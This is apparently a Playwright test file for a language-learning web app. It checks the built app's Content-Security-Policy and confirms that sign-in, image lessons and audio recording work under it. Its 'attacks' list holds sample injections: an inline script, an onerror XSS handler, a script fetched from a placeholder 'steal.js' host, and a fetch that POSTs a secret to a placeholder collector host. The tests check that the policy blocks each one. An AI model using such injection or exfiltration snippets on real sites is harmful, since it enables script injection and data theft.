import type { Server } from 'node:http';
import { mkdtemp, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, type Locator, type Page } from '@playwright/test';
import { buildLocalApp, closeServer, portOf, serveStatic } from '../scripts/builtSite';
import {
  fakeUrls,
  openLessonList,
  resetServers,
  sampleAccount,
  screenshot,
  signInThroughForm,
  test,
  topPage,
  idle,
  type PolicyReports,
} from './support';

// The recording sheet needs a microphone: Chromium's fake one plays a beep.
test.use({
  launchOptions: {
    executablePath: process.env.CHROMIUM_PATH ?? '/usr/bin/chromium',
    args: [
      '--disable-gpu',
      '--no-first-run',
      '--disable-background-networking',
      '--use-fake-ui-for-media-stream',
      '--use-fake-device-for-media-stream',
    ],
  },
});

/** The app as a phone gets it: built (in the local mode, against the stand-ins) and served as files. */
let built: { server: Server; url: string; dir: string } | undefined;

test.beforeAll(async () => {
  const dir = await mkdtemp(join(tmpdir(), 'quellora-built-'));
  await buildLocalApp(
    {
      account: `${fakeUrls.account}/api`,
      content: `${fakeUrls.content}/api`,
      aiScore: `${fakeUrls.aiScore}/qav/`,
      dictionary: fakeUrls.dictionary,
    },
    dir,
  );
  const server = await serveStatic(dir);
  // Assigned last, so a set `built` means the build finished and the server has a port.
  built = { server, url: `http://127.0.0.1:${portOf(server)}/`, dir };
});

test.afterAll(async () => {
  // This hook also runs when `beforeAll` threw, and then `built` may still be undefined.
  if (!built) return;
  await closeServer(built.server);
  await rm(built.dir, { recursive: true, force: true });
});

test.beforeEach(async () => {
  await resetServers();
});

function builtUrl(): string {
  if (!built) throw new Error('The app was not built');
  return built.url;
}

function picture(page: Page): Locator {
  return topPage(page).locator('.image-box .me-image-network__picture');
}

test('the built app carries its policy in index.html and works under it', async ({ page }) => {
  const response = await page.goto(builtUrl());
  // No header: the page's own tag is the whole policy, as in the phones' web views.
  expect(response?.headers()['content-security-policy']).toBeUndefined();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // `script-src 'self' 'wasm-unsafe-eval'` becomes the key `script-src` with an array of two
  // sources, quotes kept. A missing tag parses to a single empty name, so the checks below fail on
  // `undefined`.
  const directives = new Map(
    (policy ?? '').split(';').map((d) => {
      const [name = '', ...values] = d.trim().split(/\s+/);
      return [name, values] as const;
    }),
  );
  expect(directives.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  // Array equality is exact in order and length: an extra allowed server, or the same ones in
  // another order, fails here.
  expect(directives.get('connect-src')).toEqual(["'self'", ...Object.values(fakeUrls)]);
  expect(directives.get('object-src')).toEqual(["'none'"]);

  // Sign-in, a lesson with a picture (through the image cache, whose index is SQLite in WebAssembly),
  // a recording from the microphone (an audio worklet) played back from its bytes.
  await signInThroughForm(page, sampleAccount.email, sampleAccount.password);
  await expect(page.locator('[data-screen="MainScreen"]')).toBeVisible();
  await openLessonList(page, 'Speaking', /Describe Image/);
  await topPage(page).getByRole('list', { name: 'Lessons' }).getByRole('listitem').first().click();
  await expect(page.locator('[data-screen="DescribeImageScreen"]')).toBeVisible();
  await idle(page);
  await expect(picture(page)).toBeVisible();
  await expect(picture(page)).toHaveAttribute('src', /^blob:/);
  // A visible image element may still have failed to decode; `naturalWidth` stays 0 until there is
  // a real picture.
  await expect
    .poll(() => picture(page).evaluate((img: HTMLImageElement) => img.naturalWidth))
    .toBeGreaterThan(0);

  await topPage(page).getByRole('button', { name: 'Record answer' }).click();
  const recording = page.getByRole('dialog');
  // Two counted seconds give the panel something to play; its length may then read 1 to 3 seconds.
  await expect(recording.getByText('Time: 00:02')).toBeVisible({ timeout: 8000 });
  await recording.getByRole('button', { name: 'Done' }).click();
  const panel = page.getByRole('dialog');
  await expect(panel.getByRole('heading', { name: 'Audio Answer' })).toBeVisible();
  await expect(panel.locator('.seek-bar-for-answer__remaining')).toHaveText(/^00:0[1-3]$/);
  await panel.getByRole('button', { name: 'Play' }).click();
  await expect(panel.getByRole('button', { name: 'Pause' })).toBeVisible();
  await screenshot(page, 'built-app-under-policy');
});

/** Script and a connection the policy must refuse, each with the directive that refuses it. */
const attacks = [
  {
    what: 'an inline script',
    directive: 'script-src-elem',
    // `page.evaluate` sends each `run` to the page as source text, so it can use browser globals
    // but nothing from this module.
    run: () => {
      const script = document.createElement('script');
      script.textContent = 'window.__quelloraInjected = "inline script"';
      document.body.append(script);
    },
  },
  {
    what: 'an inline event handler',
    directive: 'script-src-attr',
    run: () => {
      const holder = document.createElement('div');
      // Script elements set through `innerHTML` do not run, but handler attributes do. `data:,`
      // holds no image, so loading fails and would fire `onerror`.
      holder.innerHTML = '<img src="data:," onerror="window.__quelloraInjected = \'event handler\'">';
      document.body.append(holder);
    },
  },
  {
    what: 'a script from another site',
    directive: 'script-src-elem',
    run: () => {
      const script = document.createElement('script');
      script.src = 'https://scripts.example/steal.js';
      document.body.append(script);
    },
  },
  {
    what: 'a connection to a server the app does not use',
    directive: 'connect-src',
    run: () => {
      // A refused fetch rejects; the catch keeps that from becoming an unhandled rejection in the
      // page.
      void fetch('https://collector.example/keys', { method: 'POST', body: 'secret' }).catch(() => {});
    },
  },
];

async function expectRefused(page: Page, reports: PolicyReports): Promise<void> {
  await expect(page.locator('[data-screen="LoginScreen"]')).toBeVisible();
  for (const attack of attacks) {
    await page.evaluate(attack.run);
    // Violations arrive asynchronously, hence the poll. Each attack's reports are taken before the
    // next one starts, so the exact one-element comparison catches both a wrong directive and a
    // second violation.
    await expect.poll(() => reports.violations.length, attack.what).toBeGreaterThan(0);
    const { violations } = reports.take();
    expect(
      violations.map((v) => v.directive),
      attack.what,
    ).toEqual([attack.directive]);
  }
  // A report alone does not show that nothing ran: the two inline attacks would have left their
  // text in this variable.
  expect(await page.evaluate(() => (window as { __quelloraInjected?: string }).__quelloraInjected)).toBe(
    undefined,
  );
  // The browser's console lines about the refusals are expected too.
  reports.take();
}

test('the built app refuses injected script and foreign connections', async ({ page, policyReports }) => {
  await page.goto(builtUrl());
  await expectRefused(page, policyReports);
});

test('the dev server refuses injected script and foreign connections', async ({ page, policyReports }) => {
  await page.goto('/');
  await expectRefused(page, policyReports);
});
